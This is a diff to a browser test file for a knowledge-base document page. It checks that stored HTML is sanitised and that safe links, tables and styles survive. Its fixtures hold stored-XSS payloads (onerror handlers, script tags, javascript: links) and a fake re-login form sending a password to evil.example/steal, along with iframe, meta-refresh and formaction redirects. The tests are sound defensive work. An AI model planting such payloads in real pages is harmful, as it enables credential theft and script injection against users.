@@ -10,6 +10,22 @@ const DETAIL = '[data-route="pages/knowledge/detail"]'
 describe('knowledge base', () => {
   const s = useBrowser()
 
+  /** Opens the detail of document 301 with the given stored body and attachments. */
+  async function showStored(content: string, annex: unknown[] = []) {
+    const token = await s.signIn()
+    await s.script('workbench/knowledge/detail/301', {
+      body: {
+        code: 200,
+        message: 'ok',
+        data: { title: '存档文档', content, annex, comment: [], operate: 1 },
+      },
+    })
+    await s.open({
+      entry: 'pages/knowledge/detail?id=301',
+      storage: { token, userinfo: { id: 1, name: '演示用户' } },
+    })
+  }
+
   it('writes a document with bold text and an attachment and reads it back', async () => {
     const token = await s.signIn()
     await s.open({
@@ -72,30 +88,76 @@ describe('knowledge base', () => {
   })
 
   it('a stored script or event attribute in a body does not run', async () => {
-    const token = await s.signIn()
-    await s.script('workbench/knowledge/detail/301', {
-      body: {
-        code: 200,
-        message: 'ok',
-        data: {
-          title: '带脚本的文档',
-          content:
-            '<p>正文</p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onerror="window.__ran=1" onload="window.__ran=4" alt=""><script>window.__ran=2</script>' +
-            '<a href="javascript:window.__ran=3">链接</a>',
-          annex: [],
-          comment: [],
-          operate: 1,
-        },
-      },
-    })
-    await s.open({
-      entry: 'pages/knowledge/detail?id=301',
-      storage: { token, userinfo: { id: 1, name: '演示用户' } },
-    })
+    await showStored(
+      '<p>正文</p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onerror="window.__ran=1" onload="window.__ran=4" alt=""><script>window.__ran=2</script>' +
+        '<a href="javascript:window.__ran=3">链接</a>',
+    )
     const body = s.page.locator(`${DETAIL} [data-test="doc-body"]`)
     await expect.poll(() => body.textContent()).toContain('正文')
     expect(await body.innerHTML()).not.toMatch(/onerror|<script|javascript:/)
     await body.locator('a').tap()
     expect(await s.page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
+  })
+
+  // Each link's address, and whether it keeps it.
+  const LINKS: [string, boolean][] = [
+    ['https://example.com/a', true],
+    ['http://example.com/b', true],
+    ['tel:4008008899', true],
+    ['mailto:help@example.com', true],
+    ['javascript:alert(1)', false],
+    ['data:text/html,<b>x</b>', false],
+    ['//evil.example/c', false],
+    ['ftp://example.com/d', false],
+    ['/files/e.html', false],
+  ]
+
+  it('a stored body loses its form, controls, frames and foreign markup and keeps its text, table and styles', async () => {
+    const links = LINKS.map(([href], i) => `<a href="${href}">链接${i}</a>`).join(' ')
+    await showStored(
+      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+        '<link rel="stylesheet" href="https://evil.example/x.css">' +
+        '<p style="text-align: center; color: rgb(255, 0, 0)">登录已过期</p>' +
+        '<form action="https://evil.example/steal" method="get"><input name="pw" type="password" placeholder="密码">' +
+        '<button type="submit">重新登录</button></form>' +
+        '<input form="f2" name="u"><button formaction="https://evil.example/b" form="f2">提交</button>' +
+        '<select name="s"><option>甲</option></select><textarea name="t">备注</textarea>' +
+        '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/o"></object>' +
+        '<embed src="https://evil.example/e"><svg><a href="https://evil.example/s"><text>图</text></a></svg>' +
+        '<math><mi>x</mi></math><template><p>模板</p></template>' +
+        '<table><tbody><tr><td>型号</td><td>端口</td></tr><tr><td>A1</td><td>9100</td></tr></tbody></table>' +
+        '<ul><li>第一条</li></ul><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" alt="图">' +
+        `<p>${links}</p>`,
+    )
+    const body = s.page.locator(`${DETAIL} [data-test="doc-body"]`)
+    await expect.poll(() => body.textContent()).toContain('登录已过期')
+    const dropped =
+      'form,input,button,select,option,textarea,iframe,object,embed,svg,math,template,base,meta,link'
+    expect(await body.locator(dropped).count()).toBe(0)
+    expect(
+      await body.evaluate((el) =>
+        [...el.querySelectorAll('*')].flatMap((e) =>
+          e.getAttributeNames().filter((n) => n.startsWith('form')),
+        ),
+      ),
+    ).toEqual([])
+    expect(await body.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual(
+      LINKS.map(([href, kept]) => (kept ? href : null)),
+    )
+    // What a reader needs stays.
+    expect(await body.locator('tr').count()).toBe(2)
+    expect(await body.locator('li').textContent()).toBe('第一条')
+    expect(await body.locator('img').count()).toBe(1)
+    const p = body.locator('p').first()
+    expect(await p.evaluate((e) => [getComputedStyle(e).textAlign, getComputedStyle(e).color])).toEqual([
+      'center',
+      'rgb(255, 0, 0)',
+    ])
+    expect(await s.page.evaluate(() => document.baseURI)).not.toContain('evil.example')
+    // The button's words are left as text: a tap on them goes nowhere.
+    const at = s.page.url()
+    await body.getByText('重新登录').tap()
+    await body.getByText('提交').tap()
+    expect(s.page.url()).toBe(at)
   })
 })
